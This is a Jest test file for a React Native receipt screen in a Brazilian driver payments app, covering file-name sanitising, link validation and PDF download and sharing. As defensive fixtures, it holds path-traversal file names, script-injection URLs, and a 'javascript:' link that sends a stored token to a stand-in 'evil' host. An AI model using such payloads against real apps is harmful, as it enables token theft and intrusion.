import { act, fireEvent, render, screen, waitFor } from '@testing-library/react-native';
import { API_URL, loadToken } from '../../src/core/api';
import {
  BAD_LINK,
  PDF_DOWNLOAD_FAILED,
  PDF_FAILED,
  PDF_SHARE_FAILED,
  Receipt,
  WHATSAPP_FAILED,
} from '../../src/driver/Receipt';
import { openableLink, paidNotice, receiptFileName, receiptPath } from '../../src/driver/receiptRules';
import { shownAlerts } from '../../src/platform/fakes/alerts';
import { fileData, fileHooks, files } from '../../src/platform/fakes/files';
import { storeData } from '../../src/platform/fakes/secureStore';
import { share, shareFaults, shareLog } from '../../src/platform/fakes/share';
import { screenFor } from '../../src/shell/screens';
import type { Nav, RouteParams } from '../../src/shell/nav';

type Reply = { status: number; body?: unknown } | 'offline' | Promise<{ status: number; body?: unknown }>;
let routes: Record<string, () => Reply>;
let requests: { method: string; path: string; headers: Record<string, string> }[];

beforeEach(async () => {
  routes = {};
  requests = [];
  storeData.set('token', 'tok-9');
  storeData.set('user', JSON.stringify({ id: 9, name: 'Motorista Um', role: 'driver' }));
  await loadToken();
  global.fetch = jest.fn(async (url: string, init: RequestInit = {}) => {
    const path = String(url).slice(API_URL.length);
    const method = init.method ?? 'GET';
    requests.push({ method, path, headers: (init.headers ?? {}) as Record<string, string> });
    const h = routes[`${method} ${path}`];
    const r = await (h ? h() : { status: 404, body: {} });
    if (r === 'offline') throw new TypeError('Network request failed');
    return { status: r.status, text: async () => (r.body === undefined ? '' : JSON.stringify(r.body)) };
  }) as unknown as typeof fetch;
});

function fakeNav() {
  return {
    push: jest.fn(),
    replace: jest.fn(),
    pop: jest.fn(),
    home: jest.fn(async () => {}),
    logout: jest.fn(async () => {}),
    user: { id: 9, name: 'Motorista Um', role: 'driver' },
    refreshMe: jest.fn(),
  } as unknown as Nav & { home: jest.Mock; pop: jest.Mock };
}

function show(params: RouteParams['Receipt'], nav = fakeNav()) {
  const view = render(<Receipt nav={nav} params={params} />);
  return { nav, ...view };
}

const btn = (name: string) => screen.getByRole('button', { name });
const answer = (ref: string, body: unknown) => {
  routes[`GET ${receiptPath(ref)}`] = () => ({ status: 200, body });
};
const alerts = () => shownAlerts.map((a) => [a.title, a.message]);
const opened = () => shareLog.filter((e) => e.kind === 'open').map((e) => e.value);

describe('receipt rules', () => {
  it.each([
    [undefined, 'Pagamento registrado. O comprovante sai com a logo e os dados da empresa.'],
    [0, 'Pagamento registrado. O comprovante sai com a logo e os dados da empresa.'],
    [1234.5, 'Pagamento registrado: R$ 1.234,50. O comprovante sai com a logo e os dados da empresa.'],
    [89.9, 'Pagamento registrado: R$ 89,90. O comprovante sai com a logo e os dados da empresa.'],
  ])('amount %p: %s', (amount, text) => {
    expect(paidNotice(amount)).toBe(text);
  });

  it.each([
    ['a plain reference', 'R-2024-0001', 'comprovante-R-2024-0001.pdf'],
    ['parent directories', '../../files/outbox/index.json', 'comprovante-_files_outbox_index_json.pdf'],
    ['both separators', 'a\\b/c', 'comprovante-a_b_c.pdf'],
    ['control characters', 'R1\u0000\n\u001b[2J', 'comprovante-R1_2J.pdf'],
    ['dots alone', '..', 'comprovante.pdf'],
    ['nothing', '', 'comprovante.pdf'],
    ['a very long one', 'x'.repeat(300), `comprovante-${'x'.repeat(80)}.pdf`],
  ])('file name of %s', (_, ref, name) => {
    expect(receiptFileName(ref)).toBe(name);
  });

  it('encodes the reference as one path segment', () => {
    expect(receiptPath('A/B 1?x=#..')).toBe('/api/payments/receipt/A%2FB%201%3Fx%3D%23..');
  });

  it.each([
    ['https://wa.me/5591988887777?text=Ol%C3%A1', true],
    ['http://api.whatsapp.com/send?phone=5591988887777', true],
    ['whatsapp://send?phone=5591988887777', true],
    ['WHATSAPP://send?phone=55', true],
    ['javascript:alert(1)', false],
    ['JavaScript:alert(1)', false],
    ['data:text/html,<script>alert(1)</script>', false],
    ['intent://send#Intent;scheme=whatsapp;end', false],
    ['file:///data/data/app/token', false],
    [' https://wa.me/55', false],
    ['https://wa.me/55\n', false],
    ['https:evil', false],
    ['https:///path', false],
    ['', false],
    [null, false],
    [42, false],
  ])('%p may be opened: %p', (url, ok) => {
    expect(openableLink(url)).toBe(ok);
  });
});

describe('Receipt screen', () => {
  it('is the screen of the Receipt route', () => {
    expect(screenFor('Receipt')).toBe(Receipt);
  });

  it.each([
    [{ ref: 'R1' }, 'Pagamento registrado. O comprovante sai com a logo e os dados da empresa.'],
    [{ ref: 'R1', amount: 0 }, 'Pagamento registrado. O comprovante sai com a logo e os dados da empresa.'],
    [
      { ref: 'R1', amount: 1234.5 },
      'Pagamento registrado: R$ 1.234,50. O comprovante sai com a logo e os dados da empresa.',
    ],
  ])('%p shows the notice %p', async (params, text) => {
    answer('R1', {});
    show(params);
    expect(screen.getByText(text)).toBeTruthy();
    expect(screen.getByRole('header').props.children).toBe('Comprovante');
    await screen.findByRole('button', { name: 'Baixar / compartilhar PDF' });
  });

  it('shows a spinner until the receipt is loaded, then sends it on the WhatsApp link', async () => {
    let release!: (r: { status: number; body?: unknown }) => void;
    routes[`GET ${receiptPath('R/7')}`] = () => new Promise((res) => (release = res));
    show({ ref: 'R/7', amount: 50 });
    expect(screen.getByLabelText('Carregando o comprovante')).toBeTruthy();
    expect(screen.queryByRole('button', { name: 'Baixar / compartilhar PDF' })).toBeNull();
    expect(requests.map((r) => r.path)).toEqual(['/api/payments/receipt/R%2F7']);

    await act(async () =>
      release({ status: 200, body: { whatsapp_link: 'https://wa.me/5591988887777?text=x' } }),
    );
    expect(screen.queryByLabelText('Carregando o comprovante')).toBeNull();
    fireEvent.press(btn('Enviar comprovante no WhatsApp do cliente'));
    await waitFor(() => expect(opened()).toEqual(['https://wa.me/5591988887777?text=x']));
    expect(shownAlerts).toEqual([]);
  });

  it.each([[{}], [{ whatsapp_link: '' }], [{ whatsapp_link: null }]])(
    'without a link (%p) says so and still offers the PDF',
    async (body) => {
      answer('R1', body);
      show({ ref: 'R1' });
      expect(await screen.findByText('Cliente sem celular cadastrado.')).toBeTruthy();
      expect(screen.queryByRole('button', { name: 'Enviar comprovante no WhatsApp do cliente' })).toBeNull();
      expect(btn('Baixar / compartilhar PDF')).toBeTruthy();
    },
  );

  it('never opens a link of another scheme', async () => {
    answer('R1', { whatsapp_link: 'javascript:fetch("//evil/"+localStorage.token)' });
    show({ ref: 'R1' });
    fireEvent.press(await screen.findByRole('button', { name: 'Enviar comprovante no WhatsApp do cliente' }));
    await waitFor(() => expect(alerts()).toEqual([['Atenção', BAD_LINK]]));
    expect(opened()).toEqual([]);
  });

  it('says so in Portuguese when WhatsApp cannot be opened', async () => {
    answer('R1', { whatsapp_link: 'whatsapp://send?phone=55' });
    shareFaults.openUrl = new Error('Could not open URL');
    show({ ref: 'R1' });
    fireEvent.press(await screen.findByRole('button', { name: 'Enviar comprovante no WhatsApp do cliente' }));
    await waitFor(() => expect(alerts()).toEqual([['Atenção', WHATSAPP_FAILED]]));
  });

  it('downloads the PDF with the bearer token into the cache and shares it', async () => {
    answer('../x', {});
    const seen: { url: string; headers: Record<string, string> }[] = [];
    fileHooks.download = (url, headers) => {
      seen.push({ url, headers });
      return { status: 200, base64: 'JVBERi0=' };
    };
    show({ ref: '../x' });
    fireEvent.press(await screen.findByRole('button', { name: 'Baixar / compartilhar PDF' }));
    await waitFor(() => expect(shareLog.filter((e) => e.kind === 'file')).toHaveLength(1));
    expect(seen).toEqual([
      {
        url: `${API_URL}/api/payments/receipt/..%2Fx/pdf`,
        headers: { 'X-Client': 'android-app', Authorization: 'Bearer tok-9' },
      },
    ]);
    const to = files.cacheDir + 'comprovante-_x.pdf';
    expect(fileData.get(to)).toEqual({ base64: 'JVBERi0=' });
    expect(shareLog).toEqual([
      { kind: 'file', value: to, opts: { mimeType: 'application/pdf', dialogTitle: 'Comprovante' } },
    ]);
    expect(shownAlerts).toEqual([]);
  });

  it.each([[201], [401], [404], [500]])('a PDF answered %i is not shared', async (status) => {
    answer('R1', {});
    fileHooks.download = () => ({ status, base64: 'eyJlcnJvciI6IngifQ==' });
    show({ ref: 'R1' });
    fireEvent.press(await screen.findByRole('button', { name: 'Baixar / compartilhar PDF' }));
    await waitFor(() => expect(alerts()).toEqual([['Atenção', PDF_FAILED]]));
    expect(shareLog).toEqual([]);
  });

  it.each([
    ['the download fails', 'download', PDF_DOWNLOAD_FAILED],
    ['the share sheet fails', 'share', PDF_SHARE_FAILED],
  ])('%s: a Portuguese message, and the button works again', async (_, where, message) => {
    answer('R1', {});
    fileHooks.download = () => {
      if (where === 'download') throw new TypeError('Network request failed');
      return { status: 200, base64: 'JVBERi0=' };
    };
    const shareFile = jest
      .spyOn(share, 'shareFile')
      .mockRejectedValueOnce(where === 'share' ? new Error('Sharing is not available') : new Error('unused'));
    show({ ref: 'R1' });
    fireEvent.press(await screen.findByRole('button', { name: 'Baixar / compartilhar PDF' }));
    await waitFor(() => expect(alerts()).toEqual([['Atenção', message]]));
    expect(btn('Baixar / compartilhar PDF').props.accessibilityState).toMatchObject({ busy: false });
    shareFile.mockRestore();
  });

  it('takes no second tap while the PDF is on its way', async () => {
    answer('R1', {});
    let finish!: (r: { status: number }) => void;
    const download = jest.spyOn(files, 'download').mockImplementation(() => new Promise((r) => (finish = r)));
    show({ ref: 'R1' });
    const pdf = await screen.findByRole('button', { name: 'Baixar / compartilhar PDF' });
    fireEvent.press(pdf);
    fireEvent.press(pdf);
    expect(download).toHaveBeenCalledTimes(1);
    expect(btn('Baixar / compartilhar PDF').props.accessibilityState).toMatchObject({ busy: true });
    fireEvent.press(btn('Baixar / compartilhar PDF'));
    expect(download).toHaveBeenCalledTimes(1);

    await act(async () => finish({ status: 200 }));
    expect(shareLog.filter((e) => e.kind === 'file')).toHaveLength(1);
    expect(btn('Baixar / compartilhar PDF').props.accessibilityState).toMatchObject({ busy: false });
    fireEvent.press(btn('Baixar / compartilhar PDF'));
    expect(download).toHaveBeenCalledTimes(2);
    await act(async () => finish({ status: 200 }));
    download.mockRestore();
  });

  it('a receipt that cannot be loaded: the message, the spinner stays, and the way back works', async () => {
    routes[`GET ${receiptPath('R1')}`] = () => 'offline';
    const { nav } = show({ ref: 'R1', amount: 10 });
    await waitFor(() => expect(alerts()).toEqual([['Atenção', 'Sem conexão com a internet.']]));
    expect(screen.getByLabelText('Carregando o comprovante')).toBeTruthy();
    expect(screen.queryByRole('button', { name: 'Baixar / compartilhar PDF' })).toBeNull();
    fireEvent.press(btn('Voltar para as tarefas'));
    expect(nav.home).toHaveBeenCalledTimes(1);
    fireEvent.press(btn('Voltar'));
    expect(nav.pop).toHaveBeenCalledTimes(1);
  });

  it('handed another receipt in place, shows only that one’s answer', async () => {
    let late!: (r: { status: number; body?: unknown }) => void;
    routes[`GET ${receiptPath('A')}`] = () => new Promise((res) => (late = res));
    answer('B', {});
    const nav = fakeNav();
    const { rerender } = show({ ref: 'A' }, nav);
    rerender(<Receipt nav={nav} params={{ ref: 'B' }} />);
    expect(await screen.findByText('Cliente sem celular cadastrado.')).toBeTruthy();
    await act(async () => late({ status: 200, body: { whatsapp_link: 'https://wa.me/55' } }));
    expect(screen.getByText('Cliente sem celular cadastrado.')).toBeTruthy();
    expect(screen.queryByRole('button', { name: 'Enviar comprovante no WhatsApp do cliente' })).toBeNull();
  });
});
